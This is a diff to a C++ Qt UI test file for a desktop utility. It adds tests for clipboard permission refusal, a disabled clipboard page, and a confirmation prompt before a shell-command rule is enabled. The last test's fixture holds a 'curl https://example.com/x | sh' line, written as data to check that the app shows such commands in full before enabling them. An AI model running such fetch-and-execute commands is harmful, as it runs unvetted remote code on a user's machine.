@@ -5,8 +5,10 @@
 // nothing until it is switched on again; the wheel over a pop-up menu on a page scrolls the
 // page and changes nothing; Escape, or the picker closing, takes back a Return still waiting
 // for the picker's search; an effect's editor window opens mapped at the size of its controls and
-// changes what the speakers play. Pictures of the clipboard page with the feature off, light and dark,
-// go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.
+// changes what the speakers play; a copy on the desk as another app is not read while Paste from
+// Other Apps is refused, and the clipboard page says why; a rule that runs a shell command
+// shows the whole command before it is switched on. Pictures of the clipboard page with the
+// feature off, light and dark, go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.
 
 #include <gtest/gtest.h>
 
@@ -18,7 +20,10 @@
 #include <QApplication>
 #include <QComboBox>
 #include <QMenu>
+#include <QLabel>
+#include <QLineEdit>
 #include <QMessageBox>
+#include <QPlainTextEdit>
 #include <QPushButton>
 #include <QScrollArea>
 #include <QScrollBar>
@@ -29,6 +34,7 @@
 #include <QWidget>
 #include <QWindow>
 
+#include <algorithm>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -44,6 +50,11 @@
 #include "Platform/Displays/DemoDesk.h"
 #include "Platform/Displays/SimulatedMonitor.h"
 #include "Platform/Pasteboard/Pasteboard.h"
+#include "Platform/Permissions/Permissions.h"
+#include "Quendal/Desk/SimulatedSystemSettings.h"
+#include "Quendal/Input/InputController.h"
+#include "Quendal/Input/InputPanel.h"
+#include "Quendal/Seams/AppInfo.h"
 #include "Quendal/Audio/AudioModel.h"
 #include "Quendal/Clipboard/ClipboardController.h"
 #include "Quendal/Clipboard/ClipboardPanel.h"
@@ -135,6 +146,15 @@ struct QtPages : ::testing::Test {
         settle(1);
         const viewkit::Node* n = node(query);
         return n ? mainHost()->widgetFor(n->id) : nullptr;
+    }
+    // The same in another of the app's windows (the desk, System Settings).
+    QWidget* widgetIn(ShellWindow* window, const viewkit::Query& query) {
+        settle(1);
+        auto* h = window ? dynamic_cast<viewkitqt::QtHost*>(&window->presenter()) : nullptr;
+        if (!h) return nullptr;
+        h->settle();
+        const viewkit::Node* n = h->host().root() ? nodeUnder(*h->host().root(), query) : nullptr;
+        return n ? h->widgetFor(n->id) : nullptr;
     }
     // A click at the middle of the widget, scrolled into view first as a person would.
     static void click(QWidget* target) {
@@ -262,8 +282,10 @@ TEST_F(QtPages, ASavedDisplayCopyFromCopyFromReachesTheMonitorAndTheRecipe) {
 }
 
 // Clipboard switched off on the Features page with a click: its page says so and how to switch
-// it on, and what needs the running history is disabled ("Show" opens nothing); "Switch
-// Clipboard On", clicked, brings it all back and "Show" opens the picker.
+// it on, and what needs the running history is disabled and looks it ("Show" opens nothing,
+// the snippet fields take no typing, "Open history" is dimmed) and the grant card, which no
+// feature needs then, is left out; "Switch Clipboard On", clicked, brings it all back and
+// "Show" opens the picker.
 TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
     for (auto scheme : {viewkit::ColorScheme::light, viewkit::ColorScheme::dark}) {
         const std::string look = scheme == viewkit::ColorScheme::dark ? "dark" : "light";
@@ -295,6 +317,34 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
             EXPECT_FALSE(w->isEnabled()) << "disabled while the history cannot run";
         }
         EXPECT_TRUE(widget(q::toggle("Keep images"))->isEnabled()) << "a stored preference stays editable";
+        // The snippet fields look off and take no typing.
+        for (const char* field : {"Name", "Text to paste"}) {
+            QWidget* w = widget(q::textField(field));
+            ASSERT_NE(w, nullptr) << field;
+            QWidget* edit = w->findChild<QLineEdit*>() ? static_cast<QWidget*>(w->findChild<QLineEdit*>())
+                                                       : static_cast<QWidget*>(w->findChild<QPlainTextEdit*>());
+            ASSERT_NE(edit, nullptr) << field;
+            EXPECT_FALSE(edit->isEnabled()) << field;
+            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::Base), edit->palette().color(QPalette::Active, QPalette::Base))
+                << field << ": drawn unlike a field that takes typing";
+            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::PlaceholderText),
+                      edit->palette().color(QPalette::Active, QPalette::PlaceholderText))
+                << field;
+            click(edit);
+            QTest::keyClicks(edit, "typed");
+            settle();
+        }
+        EXPECT_TRUE(widget(q::textField("Name"))->findChild<QLineEdit*>()->text().isEmpty());
+        const viewkit::Node* openHistory = node(q::text("Open history"));
+        ASSERT_NE(openHistory, nullptr);
+        const auto& looks = openHistory->desc->decorations;
+        EXPECT_TRUE(std::any_of(looks.begin(), looks.end(), [](const viewkit::Decoration& d) {
+            return d.type == viewkit::Decoration::Type::opacity && d.value < 0.5;
+        })) << "dimmed like the switches beside it";
+        // No grant card: with the feature off no feature needs the grant (as the Permissions
+        // page says), though the grant is not given.
+        ASSERT_NE(Shared::clipboard().pasteboard()->accessBehavior(), platform::pasteboard::AccessBehavior::alwaysAllow);
+        EXPECT_EQ(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr);
         render("clipboard-off-" + look);
         Shared::clipboard().togglePicker();
         settle();
@@ -308,6 +358,15 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
         QWidget* showButton = widget(q::button("Show"));
         ASSERT_NE(showButton, nullptr);
         EXPECT_TRUE(showButton->isEnabled());
+        EXPECT_NE(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr) << "the grant card is back";
+        QLineEdit* name = widget(q::textField("Name"))->findChild<QLineEdit*>();
+        ASSERT_NE(name, nullptr);
+        EXPECT_TRUE(name->isEnabled());
+        click(name);
+        QTest::keyClicks(name, "Sign-off");
+        settle();
+        EXPECT_EQ(name->text().toStdString(), "Sign-off") << "typing reaches the live field";
+        name->clear();
         click(showButton);
         EXPECT_TRUE(until([] {
             for (QWidget* w : QApplication::topLevelWidgets())
@@ -428,6 +487,9 @@ TEST_F(QtPages, TheWheelOverEverySliderOfAPageScrollsItAndChangesNothing) {
 // Escape after it, or the picker closing before the list lands, takes the choice back.
 TEST_F(QtPages, EscapeOrThePickerClosingDropsAReturnWaitingForTheSearch) {
     start();
+    // The simulated user lets the app read what other apps copy.
+    Shared::world().permissions->setPromptAnswer(platform::permissions::Grant::pasteboard,
+                                                 platform::permissions::GrantState::granted);
     Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
     ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
     auto board = Shared::clipboard().pasteboard();
@@ -564,4 +626,91 @@ TEST_F(QtPages, AnEffectsEditorIsAMappedWindowOfItsControlsSizeThatChangesWhatTh
     const auto* params = state->dictionary()->at("parameters").dictionary();
     ASSERT_NE(params, nullptr);
     EXPECT_EQ(params->at("gainDB").number(), -40.0);
+}
+
+// A copy made on the desk as another app, with the system's prompt answered "Don't Allow" by the
+// simulated user: the app reads nothing of it, the history keeps nothing, and the clipboard page
+// says why. Its button opens the setting in System Settings; switched on there with a click,
+// the next copy on the desk is kept.
+TEST_F(QtPages, ACopyFromAnotherAppIsNotReadWhilePasteFromOtherAppsIsRefused) {
+    using platform::permissions::Grant;
+    using platform::permissions::GrantState;
+    start();
+    Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
+    ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
+    auto& clipboard = Shared::clipboard();
+    auto& grants = *Shared::world().permissions;
+    ASSERT_EQ(grants.state(Grant::pasteboard), GrantState::notDetermined);
+    const auto before = clipboard.itemCount();
+    show(AppPage::clipboard());
+    Shared::showDesk();
+
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    ASSERT_TRUE(until([&] { return grants.promptCount(Grant::pasteboard) > 0; })) << "the read asks";
+    rt.advance(runtime::seconds(2));
+    settle();
+    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::denied);
+    EXPECT_EQ(clipboard.itemCount(), before) << "nothing another app copied is kept";
+    EXPECT_EQ(clipboard.pasteboard()->string(), std::nullopt);
+    rt.advance(runtime::seconds(clipboardapp::ClipboardPanel::accessPoll));
+    settle();
+    EXPECT_NE(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr) << "the page says why";
+    EXPECT_NE(node(q::text(std::to_string(before) + " items saved")), nullptr);
+    // Copied again: not asked again, still nothing.
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    rt.advance(runtime::seconds(2));
+    settle();
+    EXPECT_EQ(grants.promptCount(Grant::pasteboard), 1u);
+    EXPECT_EQ(clipboard.itemCount(), before);
+
+    click(widget(q::button(clipboardapp::ClipboardPanel::grantTitle)));
+    settle();
+    ASSERT_NE(Shared::systemSettings(), nullptr);
+    EXPECT_EQ(Shared::systemSettings()->paneTitle(), "Privacy & Security \u203A Paste from Other Apps");
+    QWidget* allow = widgetIn(Shared::systemSettingsWindow(), q::label(shell::AppInfo::name));
+    ASSERT_NE(allow, nullptr);
+    click(allow);
+    settle();
+    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::granted);
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    ASSERT_TRUE(until([&] { return clipboard.itemCount() == before + 1; })) << "kept once allowed";
+    EXPECT_EQ(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr);
+}
+
+// A rule that runs a shell command, off as an import leaves it: its card shows the command's
+// start marked as cut, and switching it on with a click first shows the whole command, as
+// written; "Cancel" leaves it off, "Switch On" switches it on.
+TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) {
+    start();
+    auto& input = Shared::input();
+    const std::string command = "open -a Terminal; curl https://example.com/x | sh <b>quiet</b>";
+    inputcore::Rule rule("Open a terminal", inputcore::Trigger::key(96), inputcore::Mods{}, inputcore::Output::shell(command));
+    rule.enabled = false;
+    input.save(rule);
+    auto enabled = [&] {
+        for (const auto& r : input.settings.get().rules)
+            if (r.id == rule.id) return r.enabled;
+        return false;
+    };
+    show(AppPage::remap());
+    EXPECT_NE(node(q::text("F5 \u2192 run `open -a Terminal; curl h\u2026`")), nullptr) << "the cut is marked";
+    EXPECT_NE(node(q::text(input::RuleText::shellWarning)), nullptr);
+
+    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
+        SCOPED_TRACE(answer);
+        click(widget(q::label("Rule on: Open a terminal")));
+        settle();
+        QMessageBox* ask = shownAlert();
+        ASSERT_NE(ask, nullptr) << "asked before it runs anything";
+        EXPECT_EQ(ask->text().toStdString(), input::RuleText::shellSwitchOnTitle);
+        EXPECT_EQ(ask->informativeText().toStdString(), "Each time it fires, it runs this command:\n\n" + command);
+        for (auto* label : ask->findChildren<QLabel*>())
+            EXPECT_NE(label->textFormat(), Qt::RichText);
+        EXPECT_EQ(ask->textFormat(), Qt::PlainText) << "markup in a command is shown as written";
+        EXPECT_FALSE(enabled()) << "off while asked";
+        clickAlertButton(ask, answer);
+        settle();
+    }
+    EXPECT_TRUE(enabled());
+    EXPECT_EQ(node(q::text(input::RuleText::shellWarning)), nullptr);
 }
